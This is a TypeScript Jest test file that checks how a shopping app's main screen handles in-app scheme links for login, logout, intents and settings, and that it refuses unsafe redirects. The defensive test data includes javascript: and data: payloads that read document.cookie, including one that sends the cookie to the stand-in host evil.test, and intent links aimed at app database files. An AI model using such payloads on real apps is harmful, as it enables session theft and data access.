import { AppEventLog } from '../../../src/inspector/app_event_log';
import type { OperatingSystem } from '../../../src/platform/ports/device';
import { UserData } from '../../../src/repository/user_data';
import { webLoginSessions } from '../../../src/start/member_session';
import { CommonUtils } from '../../../src/utils/common_utils';
import { NaverShoppingLiveSDK } from '../../../src/utils/naver_shopping_live_sdk';
import { fakeRouter, SlowWebLogin } from '../../support/main_screen_fixture';
import { flush, webStack } from '../../support/web_stack';

const snsPage = 'https://localhost:8443/member/sns_login.html?provider=kakao';

/** A main screen on the platform, with what its commands reach recorded. */
async function commandScreen(os: OperatingSystem) {
  const stack = await webStack(os);
  const router = fakeRouter();
  const live = jest.spyOn(NaverShoppingLiveSDK.instance, 'startNaverShoppingLiveViewer');
  // By default the host answers an intent with null, meaning no fallback address. A test that
  // needs one sets its own answer afterwards.
  stack.platform.host.answer('kivoappIntent', 'intentProcess', null);
  // A function rather than a value, so each call reads the recorders at that moment. One test uses
  // this to look both before and after a delay.
  const observed = () => ({
    browser: stack.platform.inAppBrowser.opened,
    routes: router.opened.map((route) => [route.name, route.parameters?.setting_move_type]),
    live: live.mock.calls.map(([url]) => url),
    host: stack.platform.host.calls.filter((call) => call.method === 'intentProcess').length,
    stops: stack.layer.calls.filter((call) => call === 'stop').length,
  });
  return { ...stack, router, observed };
}

/**
 * Each field is empty or 0 when a command did not reach that part. A route is a pair of name and
 * setting_move_type, the latter undefined if the route was opened without parameters.
 */
interface Observed {
  browser: string[];
  routes: (string | unknown)[][];
  live: string[];
  host: number;
  stops: number;
}

const nothing: Observed = { browser: [], routes: [], live: [], host: 0, stops: 0 };

/**
 * An empty object means the link is taken by the app, with the answer true, yet reaches nothing.
 * That holds for a login_url with a javascript: or data: address and for a missing one. The scheme
 * is matched without regard to case, as the two push box rows show. The SNS page is encoded
 * because its own ?provider=kakao would otherwise mix with the query of the link.
 */
const pageCommands: [string, Partial<Observed>][] = [
  [`login://oauth_web?login_url=${encodeURIComponent(snsPage)}`, { browser: [snsPage] }],
  ['login://oauth_web?login_url=javascript%3Aalert(document.cookie)', {}],
  ['login://oauth_web?login_url=data%3Atext%2Fhtml%2C%3Cb%3Ex', {}],
  ['login://oauth_web', {}],
  ['login://member?x=1', {}],
  ['recentproduct://recent?simg_src=a.png', {}],
  ['shoppinglive://live?live_no=201', { live: ['shoppinglive://live?live_no=201'] }],
  ['pushbox://open', { routes: [['/setting', 'setting_noti_box']] }],
  ['PUSHBOX://open', { routes: [['/setting', 'setting_noti_box']] }],
  ['settings://open', { routes: [['/setting', 'setting_move_type']] }],
];

describe.each(['android', 'ios'] as const)('page command links on %s', (os) => {
  it.each(pageCommands)('%s is handled in the app', async (link, effects) => {
    const screen = await commandScreen(os);
    await expect(screen.main.inAppScheme(link)).resolves.toBe(true);
    await flush();
    expect(screen.observed()).toEqual({ ...nothing, ...effects });
    // The URL opener is not part of observed(), so it needs its own check that no page command is
    // passed on to it.
    expect(screen.platform.urlOpener.opened).toEqual([]);
  });
});

describe('links of other schemes', () => {
  // Android takes a tel: link, stops the layer and asks the host. iOS answers false and does
  // nothing, which leaves the link to the caller.
  it.each([
    ['android', true, { stops: 1, host: 1 }],
    ['ios', false, {}],
  ] as const)('on %s: handled %p', async (os, handled, effects) => {
    jest.useFakeTimers();
    const screen = await commandScreen(os);
    const answer = screen.main.inAppScheme('tel:1588-0000');
    // Advancing by 0 runs pending promises without moving the clock. The answer must therefore
    // settle before the delay ahead of the host call is over.
    await jest.advanceTimersByTimeAsync(0);
    await expect(answer).resolves.toBe(handled);
    // 299 ms and then 1 ms pin the delay to 300 ms: the host has no call at 299 and, on Android,
    // one at 300.
    await jest.advanceTimersByTimeAsync(299);
    expect(screen.observed().host).toBe(0);
    await jest.advanceTimersByTimeAsync(1);
    expect(screen.observed()).toEqual({ ...nothing, ...effects });
    jest.useRealTimers();
  });

  it.each([
    'intent://data/app.db#Intent;scheme=file;end',
    'intent://com.app.files/db#Intent;package=com.app;scheme=content;end',
    'content://com.app.files/db',
    'javascript:alert(1)',
  ])('refuses %s without handing it to the Android host', async (link) => {
    jest.useFakeTimers();
    const screen = await commandScreen('android');
    await expect(screen.main.inAppScheme(link)).resolves.toBe(true);
    await jest.advanceTimersByTimeAsync(1000);
    jest.useRealTimers();
    expect(screen.observed()).toEqual(nothing);
    expect(AppEventLog.instance.entries('command').at(-1)?.detail?.did).toMatch(/^refused/);
  });

  it("loads the Android host's fallback address of an intent link in the main layer", async () => {
    jest.useFakeTimers();
    const screen = await commandScreen('android');
    // Replaces the null answer set by commandScreen. An address comes back if the link contains
    // "fallback", so loading it proves that the link itself reached the host.
    screen.platform.host.answer('kivoappIntent', 'intentProcess', (args: { url?: unknown }) =>
      String(args.url).includes('fallback') ? 'https://localhost:8443/page/app_missing.html' : null,
    );
    await screen.main.inAppScheme('intent://scan#Intent;S.browser_fallback_url=fallback;end');
    await jest.advanceTimersByTimeAsync(300);
    jest.useRealTimers();
    await flush();
    expect(screen.platform.webView.mainLayerUrl()).toBe(
      'https://localhost:8443/page/app_missing.html',
    );
    // The host receives the intent link whole, including the part after the #, since the fallback
    // address is written there.
    expect(screen.platform.host.calls.at(-1)?.args).toEqual({
      url: 'intent://scan#Intent;S.browser_fallback_url=fallback;end',
    });
  });

  it('keeps the in-app browser tab it opened and forgets a tab that failed to open', async () => {
    const screen = await commandScreen('ios');
    // The same screen is used twice to show that a failed opening leaves no tab behind and does
    // not block the next one. The failure must also stay inside inAppScheme, because a rejected
    // promise would end the test here.
    screen.platform.inAppBrowser.failing = true;
    await screen.main.inAppScheme(`login://oauth_web?login_url=${encodeURIComponent(snsPage)}`);
    expect(screen.main.inAppBrowser).toBeUndefined();
    screen.platform.inAppBrowser.failing = false;
    await screen.main.inAppScheme(`login://oauth_web?login_url=${encodeURIComponent(snsPage)}`);
    expect(screen.main.inAppBrowser).toBeDefined();
  });
});

describe('web login and logout commands', () => {
  const loginLink =
    'login://userinfo?auth_string=ENCRYPTED-SECRET&provider=kakao&redirect_url=%2Fmyshop%2Findex.html';

  // viewerRunning is what the live SDK will answer when asked whether its viewer is open. The
  // other three spies only record, and the real methods still run behind them.
  async function loginScreen(viewerRunning: boolean) {
    const screen = await commandScreen('android');
    const live = NaverShoppingLiveSDK.instance;
    jest.spyOn(live, 'isViewerRunning').mockResolvedValue(viewerRunning);
    const syncLogin = jest.spyOn(live, 'syncLogin');
    const syncLogout = jest.spyOn(live, 'syncLogout');
    const statistics = jest.spyOn(CommonUtils.instance, 'loginStatisticsEvent');
    return { ...screen, syncLogin, syncLogout, statistics };
  }

  it('hands the whole link to the web login, loads its address and reports the provider', async () => {
    const screen = await loginScreen(true);
    const session = new SlowWebLogin({
      redirect: 'https://localhost:8443/myshop/index.html',
      logoutUrl: '',
    });
    webLoginSessions.current = session;
    await UserData.instance.setProvider('kakao');
    // The session is held before the link is sent, so the login stays pending during the checks
    // below. Awaiting done before release() would hang the test.
    session.hold();
    const done = screen.main.inAppScheme(loginLink);
    await flush();
    // The push counter and the live viewer do not wait for the slow login.
    expect(screen.pushHistory).toHaveBeenCalledTimes(1);
    expect(screen.syncLogin).toHaveBeenCalledTimes(1);
    expect(screen.platform.webView.mainLayerUrl()).toBe('');

    session.release();
    await expect(done).resolves.toBe(true);
    await flush();
    // The session needs the link unchanged, auth_string included, while the event log below must
    // hold it in redacted form.
    expect(session.logins).toEqual([loginLink]);
    expect(screen.platform.webView.mainLayerUrl()).toBe('https://localhost:8443/myshop/index.html');
    expect(screen.statistics).toHaveBeenCalledWith('kakao');
    const logged = AppEventLog.instance.entries('command').at(-1);
    expect(JSON.stringify(logged)).not.toContain('ENCRYPTED-SECRET');
    expect(logged?.summary).toContain('auth_string=[redacted]');
  });

  // loginLink carries provider=kakao, yet "web" is reported. The provider thus comes from
  // UserData, which this test does not set, and not from the link.
  it('reports "web" as the provider when the member has none', async () => {
    const screen = await loginScreen(false);
    // A null redirect is still a successful login: the statistics are sent, but no page is loaded.
    webLoginSessions.current = new SlowWebLogin({ redirect: null, logoutUrl: '' });
    await screen.main.inAppScheme(loginLink);
    expect(screen.statistics).toHaveBeenCalledWith('web');
    expect(screen.syncLogin).not.toHaveBeenCalled();
    expect(screen.platform.webView.mainLayerUrl()).toBe('');
  });

  it.each([
    ['without a web login', undefined],
    ['when the mall refuses', 'failing'],
  ])('leaves the page where it is %s, yet refreshes the push counter', async (_case, failing) => {
    const screen = await loginScreen(true);
    // Both addresses are filled in, so a page that stays empty shows that a refused session's
    // addresses are not used.
    const session = new SlowWebLogin({ redirect: 'https://localhost:8443/x', logoutUrl: '/' });
    session.failing = failing !== undefined;
    webLoginSessions.current = failing === undefined ? undefined : session;
    await expect(screen.main.inAppScheme(loginLink)).resolves.toBe(true);
    await expect(
      screen.main.inAppScheme('logout://logout?redirect_url=https%3A%2F%2Flocalhost%3A8443%2F'),
    ).resolves.toBe(true);
    await flush();
    expect(screen.platform.webView.mainLayerUrl()).toBe('');
    expect(screen.statistics).not.toHaveBeenCalled();
    // One refresh for the login link and one for the logout link. The live viewer is likewise told
    // once of each, whether or not the mall accepted.
    expect(screen.pushHistory).toHaveBeenCalledTimes(2);
    expect([screen.syncLogin.mock.calls.length, screen.syncLogout.mock.calls.length]).toEqual([
      1, 1,
    ]);
  });

  // A page's redirect address is loaded by a script in the main layer: only a web address may be.
  it.each([
    ['logout', 'javascript:alert(document.cookie)', ''],
    ['logout', ' JavaScript:fetch("//evil.test/"+document.cookie)', ''],
    ['logout', 'data:text/html,<script>alert(1)</script>', ''],
    ['logout', '/myshop/index.html', 'https://localhost:8443/myshop/index.html'],
    ['login', 'javascript:alert(document.cookie)', ''],
    ['login', '/myshop/index.html', 'https://localhost:8443/myshop/index.html'],
  ])('a %s redirecting to %j loads %j', async (command, redirect, loaded) => {
    const screen = await loginScreen(false);
    const session = new SlowWebLogin({ redirect, logoutUrl: redirect });
    webLoginSessions.current = session;
    const link = `${command}://${command === 'login' ? 'userinfo' : 'logout'}?redirect_url=${encodeURIComponent(redirect)}`;
    await expect(screen.main.inAppScheme(link)).resolves.toBe(true);
    await flush();
    expect(command === 'login' ? session.logins : session.logouts).toEqual([link]);
    expect(screen.platform.webView.mainLayerUrl()).toBe(loaded);
    expect(screen.layer.calls.join(' ')).not.toMatch(/script:/i);
    const did = String(AppEventLog.instance.entries('command').at(-1)?.detail?.did);
    expect(did.includes('refused the redirect')).toBe(loaded === '');
  });

  it('loads the address the logout answers', async () => {
    const screen = await loginScreen(true);
    // The redirect is null, so the address loaded below cannot come from the login side of the
    // session.
    const session = new SlowWebLogin({ redirect: null, logoutUrl: 'https://localhost:8443/en/' });
    webLoginSessions.current = session;
    const link = 'logout://logout?redirect_url=https%3A%2F%2Flocalhost%3A8443%2Fen%2F';
    await screen.main.inAppScheme(link);
    await flush();
    expect(session.logouts).toEqual([link]);
    expect(screen.platform.webView.mainLayerUrl()).toBe('https://localhost:8443/en/');
    expect(screen.syncLogout).toHaveBeenCalledTimes(1);
  });
});
